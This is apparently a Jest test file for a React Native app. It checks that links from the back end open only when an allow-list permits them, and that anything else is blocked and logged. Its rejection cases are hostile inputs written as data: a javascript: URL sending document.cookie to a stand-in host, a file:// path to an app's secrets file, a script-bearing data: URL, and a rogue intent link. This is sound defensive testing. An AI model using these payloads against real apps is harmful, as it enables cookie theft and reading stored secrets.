// Every place that opens an address the back end sent goes through the one opener: what the
// allow-list lets through reaches the phone, anything else opens nothing and leaves a line in the
// log that does not hold the address.
import { fireEvent, screen } from '@testing-library/react-native';

import { UpdateDialog } from '@/app/UpdateDialog';
import StoreLink from '@/features/benefits/StoreLink';
import { DiscountBody } from '@/features/discounts/DiscountBody';
import DiscountMenu from '@/features/discounts/DiscountMenu';
import { openClickedAddress } from '@/features/discounts/descriptionPage';
import Job from '@/features/jobs/Job';
import ArticleBody from '@/features/news/ArticleBody';
import { openNewsletterLink } from '@/features/news/newsletterLinks';
import { openSupportLink } from '@/features/support/openSupportLink';
import { HtmlContent } from '@/shared/html';
import { openNewsItem } from '@/shared/widgets/news/newsItemTarget';
import { fakeState } from '@/test/fakes/platformFakes';
import { renderWithProviders } from '@/test/renderWithProviders';

/** One caller: how a person (or the page) makes it open `address`, and its name in the log. */
interface Caller {
  from: string;
  open(address: string): void;
  /** An address of the allow-list this caller is there to open. */
  good: string;
}

function press(text: string) {
  fireEvent.press(screen.getByText(text));
}

const CALLERS: [string, Caller][] = [
  [
    "the offer's website",
    {
      from: 'offer website',
      good: 'https://flamboyant.example.com/',
      open: (address) => {
        renderWithProviders(<DiscountBody website={address} viewMoreState={false} />);
        press('Go to website homepage');
      },
    },
  ],
  [
    "the offer's menu",
    {
      from: 'offer menu',
      good: 'https://flamboyant.example.com/menu.pdf',
      open: (address) => {
        renderWithProviders(<DiscountMenu menuName="Lunch menu" menuLink={address} />);
        press('Lunch menu');
      },
    },
  ],
  [
    "a claim app's store link",
    {
      from: 'claim app store page',
      good: 'market://details?id=mu.claims.zelt',
      open: (address) => {
        renderWithProviders(<StoreLink image={1} label="Get it on Google Play" url={address} />);
        press('Get it on Google Play');
      },
    },
  ],
  [
    "the update sheet's store page",
    {
      from: 'update: store page',
      good: 'itms-apps://apps.apple.com/app/id6400000000',
      open: (address) => {
        const record = { appVersion: '2.0.0', forceNotif: true, forceDownload: false };
        renderWithProviders(
          <UpdateDialog
            appVersion={{ ...record, iosUrl: address, androidUrl: address, otherUrl: address }}
            onClosePress={() => undefined}
          />,
        );
        press('Update now');
      },
    },
  ],
  [
    "a job's page",
    {
      from: 'job page',
      good: 'https://zodorov.example.com/jobs/41',
      open: (address) => {
        renderWithProviders(
          <Job
            id={41}
            title="Accountant"
            opening_date="1 May"
            closing_date="31 May"
            job_page_url={address}
          />,
        );
        press('More details');
      },
    },
  ],
  [
    'a link of HTML content',
    {
      from: 'HTML link',
      good: 'https://zodorov.example.com/terms',
      open: (address) => {
        renderWithProviders(
          <HtmlContent
            source={{ html: `<p><a href="${address}">the terms</a></p>` }}
            contentWidth={350}
          />,
        );
        press('the terms');
      },
    },
  ],
  [
    "a link of an article's body",
    {
      from: 'HTML link',
      good: 'mailto:news@zodorov.example.com',
      open: (address) => {
        renderWithProviders(
          <ArticleBody html={`<p><a href="${address}">write to us</a></p>`} contentWidth={350} />,
        );
        press('write to us');
      },
    },
  ],
  [
    'a photo album',
    {
      from: 'photo album',
      good: 'https://photos.example.com/zodorov/belle-mare-2025',
      open: (address) =>
        openNewsItem(
          { id: 508, title: 'Belle Mare', categories: ['Photo Gallery'], news_link: address },
          () => undefined,
        ),
    },
  ],
  [
    "a link of an offer's description",
    { from: 'description link', good: 'tel:+2302124455', open: openClickedAddress },
  ],
  [
    'a link of a newsletter',
    { from: 'newsletter link', good: 'https://zodorov.example.com/', open: openNewsletterLink },
  ],
  [
    'a link of a support answer',
    {
      from: 'support link',
      good: 'https://help.zodorov.example.com/',
      open: (address) => void openSupportLink(address),
    },
  ],
];

/** One turn of the event loop: whatever a press started has run by then. */
const settled = () => new Promise((resolve) => setTimeout(resolve, 0));

describe.each(CALLERS)('%s', (_name, caller) => {
  it('opens an address of the allow-list', async () => {
    caller.open(caller.good);
    await settled();
    expect(fakeState.openedUrls).toEqual([caller.good]);
  });

  it.each([
    ['javascript:fetch("https://x.example.com/?"+document.cookie)'],
    ['intent://scan/#Intent;scheme=zxing;package=com.evil.app;end'],
    ['file:///data/data/com.zodorov.tandrel/shared_prefs/secrets.xml'],
    ['data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=='],
    ['telegram://resolve?domain=prizes'],
  ])('opens nothing for %s, and logs it without the address', async (address) => {
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
    caller.open(address);
    await settled();
    expect(fakeState.openedUrls).toEqual([]);
    expect(warn.mock.calls).toEqual([
      [`${caller.from}: ignored an address of a kind the app does not open`],
    ]);
  });
});
